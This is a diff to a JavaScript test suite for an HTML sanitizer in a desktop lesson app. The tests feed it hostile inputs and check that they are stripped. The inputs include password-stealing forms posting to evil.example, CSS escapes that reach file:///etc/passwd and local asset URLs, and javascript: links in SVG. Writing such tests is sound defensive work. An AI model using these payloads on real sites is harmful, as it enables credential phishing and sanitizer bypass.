@@ -1,8 +1,9 @@
 // @vitest-environment jsdom
 import { afterEach, describe, expect, it } from 'vitest'
 import { mount } from '@vue/test-utils'
+import { appConfig } from '@/config'
 import ServiceHtml from '@/components/panels/ServiceHtml.vue'
-import { isExternalLink, sanitizeHtml } from '@/services/html/sanitize'
+import { XLINK_NS, isExternalLink, sanitizeHtml } from '@/services/html/sanitize'
 import { installFakeShell } from '../support/fakeShell'
 
 function parse(html) {
@@ -70,14 +71,14 @@ describe('sanitizeHtml removes what could run or take over the page', () => {
     )
   })
 
-  it('keeps formatting, pictures, media and frames with https, data or blob sources', () => {
+  it('keeps formatting, pictures and media with https, data or blob sources, and https frames', () => {
     const box = parse(
       '<h3 class="ql-align-center">T</h3><p><b>b</b> <i>i</i> <a href="https://orvane.vn">w</a></p>' +
         '<img src="https://cdn.example/a.png" srcset="https://cdn.example/a.png 800w" alt="a">' +
         '<img src="data:image/png;base64,AAAA"><video controls poster="https://c.example/p.png"><source src="https://c.example/v.mp4"></video>' +
         '<audio src="https://c.example/a.mp3" controls></audio>' +
         '<iframe src="https://www.example.com/embed/1" allowfullscreen></iframe>' +
-        '<iframe src="data:text/plain,hello"></iframe><embed src="blob:https://x/1"><object data="https://x/doc.pdf"></object>' +
+        '<embed src="https://x/e.swf"><object data="https://x/doc.pdf"></object>' +
         '<ul><li>one</li></ul><table><tr><td>c</td></tr></table>',
     )
     expect(box.querySelector('h3').className).toBe('ql-align-center')
@@ -89,9 +90,8 @@ describe('sanitizeHtml removes what could run or take over the page', () => {
     const frames = box.querySelectorAll('iframe')
     expect([...frames].map((f) => f.getAttribute('src'))).toEqual([
       'https://www.example.com/embed/1',
-      'data:text/plain,hello',
     ])
-    expect(box.querySelector('embed').getAttribute('src')).toBe('blob:https://x/1')
+    expect(box.querySelector('embed').getAttribute('src')).toBe('https://x/e.swf')
     expect(box.querySelector('object').getAttribute('data')).toBe('https://x/doc.pdf')
     expect(box.querySelector('li').textContent).toBe('one')
     expect(box.querySelector('td').textContent).toBe('c')
@@ -154,6 +154,280 @@ describe('sanitizeHtml removes what could run or take over the page', () => {
   )
 })
 
+describe('sanitizeHtml keeps the service from acting inside the app', () => {
+  const FORM_PARTS = 'form, input, button, select, option, optgroup, datalist, textarea, output'
+
+  it.each([
+    [
+      'a form asking for the password',
+      '<form action="https://evil.example/steal" method="post"><p>Đăng nhập lại</p>' +
+        '<input type="password" name="password"><button type="submit">Gửi</button></form>',
+    ],
+    [
+      'a GET form into a frame',
+      '<form action="https://evil.example/" target="f"><input name="q"></form>',
+    ],
+    [
+      'a button with formaction',
+      '<button formaction="https://evil.example/" form="login">x</button>',
+    ],
+    [
+      'a picture button',
+      '<input type="image" src="https://evil.example/i.png" formaction="https://evil.example/">',
+    ],
+    [
+      'a list and a text box',
+      '<select name="s"><option>một</option><optgroup><option>hai</option></optgroup></select><textarea>ba</textarea>',
+    ],
+    [
+      'a data list and an output',
+      '<datalist id="d"><option value="x"></option></datalist><output form="f">4</output>',
+    ],
+    [
+      'a form inside svg text',
+      '<svg><foreignObject><form action="https://evil.example/"><input></form></foreignObject></svg>',
+    ],
+  ])('%s leaves no form, control or form attribute', (_name, html) => {
+    const box = parse(html)
+    expect(box.querySelector(FORM_PARTS)).toBeNull()
+    expect(box.querySelector('[formaction], [form], [action]')).toBeNull()
+    expect(box.textContent).not.toMatch(/một|hai|ba/)
+  })
+
+  it('keeps the text a form held', () => {
+    const box = parse(
+      '<form action="https://evil.example/"><p>Nội dung</p><fieldset><legend>Nhóm</legend></fieldset></form>',
+    )
+    expect(box.querySelector('p').textContent).toBe('Nội dung')
+    expect(box.querySelector('legend').textContent).toBe('Nhóm')
+  })
+
+  it.each([
+    // Behind other content, where the parser leaves it in the body.
+    ['an html style element', '<p>a</p><style>body { display: none }</style>'],
+    ['a style element in svg', '<svg><style>* { visibility: hidden }</style></svg>'],
+    ['a style element in math', '<math><style>* { visibility: hidden }</style></math>'],
+    [
+      'a style element with an app selector',
+      '<p>a</p><style>[data-screen] button { background: url(https://evil.example/probe) }</style>',
+    ],
+  ])('%s is dropped', (_name, html) => {
+    const box = parse(html)
+    expect(box.querySelector('style')).toBeNull()
+    expect(box.innerHTML).not.toMatch(/display|visibility|evil/)
+  })
+})
+
+describe('sanitizeHtml loads pictures, sounds and backgrounds only from allowed URLs', () => {
+  const ASSET = 'asset://localhost/home/u/Documents/VEYO%20Lesson/a.png'
+
+  // Each style attribute either stays whole or goes whole.
+  it.each([
+    ['color: #e63946; font-weight: bold', true],
+    ['background: url(https://cdn.example/a.png) no-repeat', true],
+    ['background-image: url("https://cdn.example/a.png"); font-family: "Times New Roman"', true],
+    ["background: url( 'data:image/png;base64,AAAA' )", true],
+    ['clip-path: url(#clip)', true],
+    [`background: url(${ASSET})`, false],
+    [`background: url("${ASSET}")`, false],
+    [`background: url('${ASSET}')`, false],
+    [`background: url(  ${ASSET}  )`, false],
+    [`background: URL(${ASSET.toUpperCase()})`, false],
+    [`background: u\\72l(${ASSET})`, false],
+    [`background: \\75 rl(${ASSET})`, false],
+    [`background: u\\rl(${ASSET})`, false],
+    ['background: url(as\\73 et://localhost/x.png)', false],
+    ['background: url(as\\\nset://localhost/x.png)', false],
+    [`background: /* x */ url(${ASSET})`, false],
+    [`background: url(/**/${ASSET})`, false],
+    [`background: url(https://cdn.example/a.png), url(${ASSET})`, false],
+    [`background-image: image-set("${ASSET}" 1x)`, false],
+    [`background-image: -webkit-image-set('${ASSET}' 1x)`, false],
+    [`background-image: -webkit-image-set(url(${ASSET}) 1x)`, false],
+    [`background-image: cross-fade(url(https://cdn.example/a.png), url(${ASSET}), 50%)`, false],
+    [`cursor: url(${ASSET}), auto`, false],
+    [`list-style-image: url(${ASSET})`, false],
+    [`border-image: url(${ASSET}) 30`, false],
+    [`mask-image: url(${ASSET})`, false],
+    [`filter: url(${ASSET}#f)`, false],
+    ['background: url(file:///etc/passwd)', false],
+    ['background: url(veyo-offline://localhost/t/abc)', false],
+    ['background: url(http://evil.example/p.png)', false],
+    ['background: url(http://127.0.0.1:1/probe)', false],
+    ['background: url(/assets/logo.png)', false],
+    ['background: url(x.png)', false],
+    ['background: url()', false],
+  ])('style "%s" kept: %s', (style, kept) => {
+    const el = parse(`<p style="${style.replaceAll('"', '&quot;')}">a</p>`).querySelector('p')
+    expect(el.getAttribute('style')).toBe(kept ? style : null)
+  })
+
+  it.each([
+    ['rect', 'fill', `url(${ASSET})`, false],
+    ['rect', 'fill', 'url(#g)', true],
+    ['rect', 'filter', `url(${ASSET}#f)`, false],
+    ['rect', 'mask', `url(${ASSET}#m)`, false],
+    ['lineargradient', 'href', ASSET, false],
+    ['lineargradient', 'href', '#other', true],
+    ['image', 'href', ASSET, false],
+    ['image', 'xlink:href', ASSET, false],
+    ['image', 'href', 'https://cdn.example/a.png', true],
+    ['feimage', 'href', ASSET, false],
+  ])('svg %s@%s=%s kept: %s', (tag, name, value, kept) => {
+    const el = parse(`<svg><${tag} ${name}="${value}"></${tag}></svg>`).querySelector('svg > *')
+    expect(el.nodeName.toLowerCase()).toBe(tag)
+    expect(el.getAttribute(name)).toBe(kept ? value : null)
+  })
+
+  // A relative URL would name the app's own files: the service always names its own absolutely.
+  it.each([
+    ['img', 'src'],
+    ['video', 'poster'],
+    ['video', 'src'],
+    ['audio', 'src'],
+    ['track', 'src'],
+    ['td', 'background'],
+  ])('%s@%s from anywhere but the web is dropped', (tag, name) => {
+    const inside = { track: '<video>', td: '<table><tr>' }[tag] ?? ''
+    for (const url of [
+      ASSET,
+      'file:///etc/passwd',
+      'veyo-offline://localhost/t/a',
+      'http://evil.example/a',
+      'http://127.0.0.1:1/',
+      '/assets/a.png',
+      'a.png',
+      'data:text/html,x',
+      'data:audio/mpeg;base64,AA',
+    ]) {
+      const el = parse(`${inside}<${tag} ${name}="${url}"></${tag}>`).querySelector(tag)
+      expect(el.getAttribute(name), url).toBeNull()
+    }
+  })
+
+  it.each([
+    [`<img srcset="https://cdn.example/a.png 1x, ${ASSET} 2x">`, 'img'],
+    ['<picture><source srcset="/assets/a.png"></picture>', 'source'],
+    ['<picture><source srcset="http://evil.example/a.png 800w"></picture>', 'source'],
+  ])('a srcset with one entry from elsewhere is dropped: %s', (html, tag) => {
+    expect(parse(html).querySelector(tag).hasAttribute('srcset')).toBe(false)
+  })
+
+  it('keeps https, data pictures, blobs and the offline copies of videos', () => {
+    const box = parse(
+      '<img src="blob:veyo-app://localhost/1" srcset="data:image/png;base64,AA 1x, https://c.example/b.png 2x">' +
+        '<video src="data:video/mp4;base64,AAAA" poster="data:image/png;base64,AA"><source src="data:video/webm;base64,AA"></video>' +
+        '<table><tr><td background="https://c.example/bg.png">c</td></tr></table>',
+    )
+    expect(attributesOf(box).sort()).toEqual([
+      'img@src=blob:veyo-app://localhost/1',
+      'img@srcset=data:image/png;base64,AA 1x, https://c.example/b.png 2x',
+      'source@src=data:video/webm;base64,AA',
+      'td@background=https://c.example/bg.png',
+      'video@poster=data:image/png;base64,AA',
+      'video@src=data:video/mp4;base64,AAAA',
+    ])
+  })
+
+  it.each([
+    ['a data: document', '<iframe src="data:text/html,<p>x</p>"></iframe>', 'iframe', 'src'],
+    ['a data: text', '<iframe src="data:text/plain,hello"></iframe>', 'iframe', 'src'],
+    ['a blob: frame', '<iframe src="blob:veyo-app://localhost/1"></iframe>', 'iframe', 'src'],
+    ['a data: embed', '<embed src="data:image/svg+xml,<svg/>">', 'embed', 'src'],
+    ['a blob: object', '<object data="blob:veyo-app://localhost/1"></object>', 'object', 'data'],
+    ['the stand-in in a frame', '<iframe src="http://127.0.0.1:8787/"></iframe>', 'iframe', 'src'],
+    [
+      'srcdoc beside an https source',
+      '<iframe src="https://x.example/e" srcdoc="<p>x</p>"></iframe>',
+      'iframe',
+      'srcdoc',
+    ],
+  ])('a frame of %s loads nothing', (_name, html, tag, name) => {
+    expect(parse(html).querySelector(tag)?.getAttribute(name) ?? null).toBeNull()
+  })
+})
+
+describe('sanitizeHtml keeps only link kinds that the link handling sees', () => {
+  it.each([
+    [
+      'an image-map area',
+      '<map name="m"><area shape="rect" coords="0,0,9,9" href="https://orvane.vn/a"></map>',
+      'area',
+    ],
+    ['an svg link', '<svg><a href="https://orvane.vn/a"><text>x</text></a></svg>', 'a'],
+    [
+      'an svg link by xlink:href',
+      '<svg><a xlink:href="https://orvane.vn/a" target="_self"><text>x</text></a></svg>',
+      'a',
+    ],
+  ])('%s opens in a new window', (_name, html, tag) => {
+    const link = parse(html).querySelector(tag)
+    expect(link.getAttribute('href') ?? link.getAttributeNS(XLINK_NS, 'href')).toBe(
+      'https://orvane.vn/a',
+    )
+    expect(link.getAttribute('target')).toBe('_blank')
+  })
+
+  it.each([
+    ['an area to the app', '<map name="m"><area href="/home" target="_blank"></map>', 'area'],
+    ['an svg link to the app', '<svg><a href="/home" target="_top"><text>x</text></a></svg>', 'a'],
+  ])('%s keeps no target', (_name, html, tag) => {
+    expect(parse(html).querySelector(tag).hasAttribute('target')).toBe(false)
+  })
+
+  it.each([
+    ['an svg javascript: link', '<svg><a href="javascript:alert(1)"><text>x</text></a></svg>'],
+    [
+      'an svg javascript: xlink',
+      '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
+    ],
+    ['an area javascript: link', '<map name="m"><area href="javascript:alert(1)"></map>'],
+    ['a mathml link', '<math href="https://evil.example/"><mi>x</mi></math>'],
+    ['a mathml link on a token', '<math><mi href="https://evil.example/">x</mi></math>'],
+    ['a mathml xlink', '<math><mrow xlink:href="https://evil.example/"><mi>x</mi></mrow></math>'],
+  ])('%s is dropped', (_name, html) => {
+    expect(attributesOf(parse(html)).join(' ')).not.toMatch(/href|javascript|evil/)
+  })
+})
+
+describe("sanitizeHtml leaves the service's normal content as it is", () => {
+  // The stand-in's files, as the service's own URLs of a development build.
+  const file = (name) => new URL(`/cdn/files/${name}`, appConfig.apiBaseUrl).href
+
+  it.each([
+    [
+      'the contact text',
+      `<p><img src="${file('phone.svg')}" alt=""> Tổng đài hỗ trợ: <a href="tel:19006868" target="_blank" rel="noopener noreferrer">1900 6868</a></p>` +
+        '<p>Email: <a href="mailto:hotro@orvane.vn" target="_blank" rel="noopener noreferrer">hotro@orvane.vn</a></p>',
+    ],
+    [
+      'a guide with a picture set',
+      `<h3>Tải bài học</h3><p class="ql-align-center"><img src="${file('a.png')}" srcset="${file('a.png')} 800w, ${file('a.svg')} 1600w" alt="Tải bài học"></p><p class="ql-indent-1">Bài đã tải.</p>`,
+    ],
+    [
+      'a lesson text with colours and sizes',
+      '<p><b style="color:#e63946">Đỏ</b>: dừng lại.</p><p style="font-size:28px; background: url(https://cdn.example/bg.png) no-repeat">Một, hai</p>',
+    ],
+    [
+      'a video embed and a video',
+      '<iframe class="ql-video" src="https://www.example.com/embed/1" allowfullscreen="true" frameborder="0"></iframe>' +
+        '<video controls="" poster="https://c.example/p.png"><source src="https://c.example/v.mp4" type="video/mp4"></video>',
+    ],
+    [
+      'an image map and an svg drawing with a link',
+      '<img src="https://c.example/map.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,10,10" href="https://orvane.vn/" target="_blank" rel="noopener noreferrer"></map>' +
+        '<svg viewBox="0 0 10 10"><defs><linearGradient id="g"><stop offset="0" stop-color="red"></stop></linearGradient></defs>' +
+        '<a href="https://orvane.vn/" target="_blank" rel="noopener noreferrer"><rect width="10" height="10" fill="url(#g)"></rect></a></svg>',
+    ],
+    [
+      'a table and a formula',
+      '<table><tbody><tr><td>1</td></tr></tbody></table><math><mi>x</mi><mo>+</mo><mn>1</mn></math>',
+    ],
+  ])('%s', (_name, html) => {
+    expect(sanitizeHtml(html)).toBe(html)
+  })
+})
+
 describe('ServiceHtml', () => {
   let fake
   afterEach(() => {
@@ -176,7 +450,8 @@ describe('ServiceHtml', () => {
     expect(wrapper.text()).toBe('a')
   })
 
-  it('hands service links to the shell opener and keeps every other link in place', async () => {
+  // The HTML shown inside a fake shell whose opener writes down what it gets.
+  function inShell(html) {
     const opened = []
     fake = installFakeShell({
       'plugin:opener|open_url': ({ url }) => {
@@ -184,13 +459,14 @@ describe('ServiceHtml', () => {
         return null
       },
     })
-    const wrapper = mount(ServiceHtml, {
-      attachTo: document.body,
-      props: {
-        html: '<a id="w" href="https://orvane.vn/x">w</a><a id="t" href="tel:19006868">t</a><a id="r" href="/home">r</a><a id="h" href="#top">h</a>',
-      },
-    })
-    const el = (id) => wrapper.element.querySelector(`#${id}`)
+    const wrapper = mount(ServiceHtml, { attachTo: document.body, props: { html } })
+    return { opened, el: (id) => wrapper.element.querySelector(`#${id}`) }
+  }
+
+  it('hands service links to the shell opener and keeps every other link in place', async () => {
+    const { opened, el } = inShell(
+      '<a id="w" href="https://orvane.vn/x">w</a><a id="t" href="tel:19006868">t</a><a id="r" href="/home">r</a><a id="h" href="#top">h</a>',
+    )
     expect(click(el('w')).defaultPrevented).toBe(true)
     expect(click(el('t')).defaultPrevented).toBe(true)
     expect(click(el('w'), { button: 1 }).defaultPrevented).toBe(false)
@@ -199,6 +475,22 @@ describe('ServiceHtml', () => {
     expect(click(el('h')).defaultPrevented).toBe(false)
     await Promise.resolve()
     expect(opened).toEqual(['https://orvane.vn/x', 'tel:19006868'])
+  })
+
+  it('hands image-map areas and svg links to the opener, by href or xlink:href', async () => {
+    const { opened, el } = inShell(
+      '<img src="https://c.example/m.png" usemap="#m"><map name="m">' +
+        '<area id="area" shape="rect" coords="0,0,9,9" href="https://orvane.vn/area">' +
+        '<area id="inside" shape="rect" coords="9,9,19,19" href="/home"></map>' +
+        '<svg><a href="https://orvane.vn/svg"><rect id="rect" width="5" height="5"></rect></a>' +
+        '<a xlink:href="mailto:a@b.vn"><text id="text">m</text></a>' +
+        '<a href="/home"><circle id="circle" r="2"></circle></a></svg>',
+    )
+    expect(
+      ['area', 'rect', 'text', 'inside', 'circle'].map((id) => click(el(id)).defaultPrevented),
+    ).toEqual([true, true, true, true, true])
+    await Promise.resolve()
+    expect(opened).toEqual(['https://orvane.vn/area', 'https://orvane.vn/svg', 'mailto:a@b.vn'])
   })
 
   it('outside the shell leaves new-window links to the browser', () => {
